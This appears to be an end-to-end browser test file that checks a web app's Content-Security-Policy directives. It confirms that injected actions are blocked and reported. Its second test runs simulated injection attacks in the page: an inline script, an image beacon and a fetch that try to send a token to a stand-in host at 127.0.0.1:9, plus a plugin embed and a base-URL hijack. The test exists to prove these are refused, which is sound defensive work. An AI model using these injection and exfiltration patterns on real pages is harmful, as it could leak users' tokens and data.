import assert from 'node:assert/strict';
import { setTimeout as pause } from 'node:timers/promises';

import { BASE_URL, journey, openSignedIn, type PolicyViolation } from '../harness';

/** The page's policy as its directives: name → sources. */
async function pagePolicy(page: import('playwright-core').Page): Promise<Record<string, string[]>> {
  const text = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  return Object.fromEntries(
    (text ?? '')
      .split(';')
      .map((directive) => directive.trim().split(/\s+/))
      .filter(([name]) => name)
      .map(([name, ...sources]) => [name!, sources]),
  );
}

journey(
  'the page carries a full content policy: its own scripts only, no plugins, no <base>',
  async (page) => {
    await openSignedIn(page);
    const policy = await pagePolicy(page);
    const origin = new URL(BASE_URL).origin;
    assert.deepEqual(policy['default-src'], ["'self'"]);
    assert.deepEqual(policy['script-src'], ["'self'", "'wasm-unsafe-eval'"]);
    assert.deepEqual(policy['worker-src'], ["'self'"]);
    assert.deepEqual(policy['object-src'], ["'none'"]);
    assert.deepEqual(policy['base-uri'], ["'none'"]);
    assert.deepEqual(policy['form-action'], [origin]);
    assert.deepEqual(policy['connect-src'], ["'self'", origin]);
    assert.deepEqual(policy['img-src'], ["'self'", 'blob:', origin]);
    assert.deepEqual(policy['frame-src'], [origin, 'https://www.youtube-nocookie.com']);
    // Nothing anywhere lets any host, any secure host or a string of code in.
    const sources = Object.values(policy).flat();
    for (const wide of ['*', 'https:', 'http:', "'unsafe-eval'", 'data:']) {
      assert.ok(!sources.includes(wide), `the policy allows ${wide}`);
    }
  },
);

journey(
  'what the policy refuses does not happen, and each refusal is recorded for the journey',
  async (page, { violations }) => {
    await openSignedIn(page);
    // Each is what an injected text could try: run a script, load a picture from elsewhere (and
    // so send data there), embed a plugin, move the page's base, send a form elsewhere.
    const ran = await page.evaluate(`(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.__injectedRan = true';
      document.head.append(script);
      const picture = new Image();
      const pictureDone = new Promise((done) => { picture.onerror = done; picture.onload = done; });
      picture.src = 'http://127.0.0.1:9/leak.png?token=secret';
      const plugin = document.createElement('object');
      plugin.data = '/assets/anything.swf';
      document.body.append(plugin);
      const base = document.createElement('base');
      base.href = 'http://127.0.0.1:9/';
      document.head.append(base);
      let fetched = 'no';
      try { await fetch('http://127.0.0.1:9/steal'); fetched = 'yes'; } catch { fetched = 'refused'; }
      await pictureDone;
      await new Promise((done) => setTimeout(done, 200));
      plugin.remove();
      base.remove();
      return { script: window.__injectedRan === true, picture: picture.naturalWidth > 0, fetched };
    })()`);
    assert.deepEqual(ran, { script: false, picture: false, fetched: 'refused' });

    // The reports come in as the browser sends them; a refusal may be reported more than once.
    await pause(500);
    const seen = (v: PolicyViolation) => `${v.directive} ${v.blocked}`;
    const byDirective = [...new Set(violations.filter((v) => v.blocked !== '').map(seen))].sort();
    assert.deepEqual(byDirective, [
      'base-uri http://127.0.0.1:9/',
      'connect-src http://127.0.0.1:9/steal',
      'img-src http://127.0.0.1:9/leak.png?token=secret',
      `object-src ${BASE_URL}/assets/anything.swf`,
      'script-src-elem inline',
    ]);
    // The journey itself must end without a violation: these were the test's own.
    violations.length = 0;
  },
);
